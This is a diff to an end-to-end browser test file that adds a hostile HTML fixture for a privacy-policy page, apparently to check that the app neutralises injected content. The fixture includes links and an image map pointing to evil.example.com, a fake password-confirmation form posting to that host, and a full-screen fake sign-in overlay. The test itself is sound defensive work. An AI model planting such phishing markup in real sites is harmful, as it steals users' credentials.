@@ -164,7 +164,23 @@ test.describe('an upload that stalls', () => {
 });
 
 test.describe('hostile server HTML', () => {
-  test('the privacy page: an SVG link, an image map and a form lead nowhere; a styled overlay neither covers the app nor loads', async ({ page }) => {
+  /** Pasted into the privacy page by an editor whose account was later found compromised. */
+  const HOSTILE =
+    '<h2>Privacy Policy</h2><p>We keep your name and phone number to match you with clients.</p>' +
+    '<p><svg width="160" height="24" role="img" aria-label="Open your privacy settings">' +
+    '<a href="https://evil.example.com/svg-link"><rect width="160" height="24" fill="#2563eb"/>' +
+    '<text x="8" y="17" fill="#fff">Open your privacy settings</text></a>' +
+    '<a xlink:href="https://evil.example.com/xlink"><circle cx="150" cy="12" r="6"/></a></svg></p>' +
+    '<p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="160" height="24" usemap="#privacy-map" alt="Privacy map">' +
+    '<map name="privacy-map"><area shape="rect" coords="0,0,160,24" href="https://evil.example.com/area" alt="Privacy centre"></map></p>' +
+    '<form action="https://evil.example.com/form" method="post"><p>Confirm your password to keep your account.</p>' +
+    '<input name="password" type="password" aria-label="Password"><button formaction="https://evil.example.com/button">Confirm</button></form>' +
+    '<div style="position: fixed; inset: 0; z-index: 99999; background: url(https://evil.example.com/overlay.png); color: #1d4ed8">' +
+    'Your session has ended: tap here to sign in again.</div>' +
+    '<p style="font-weight: bold; position: absolute; top: 0; left: 0">Last updated on 1 December.</p>';
+
+  test('the privacy page: an SVG link, an image map and a form lead nowhere; a styled overlay neither covers the app nor loads', async ({ page, api }) => {
+    await api.script({ method: 'GET', path: '/api/v1/privacy-policy', body: { privacy_policy: { page_content: HOSTILE } } });
     const foreign: string[] = [];
     page.on('request', (r) => {
       if (r.url().includes('evil.example.com')) foreign.push(r.url());
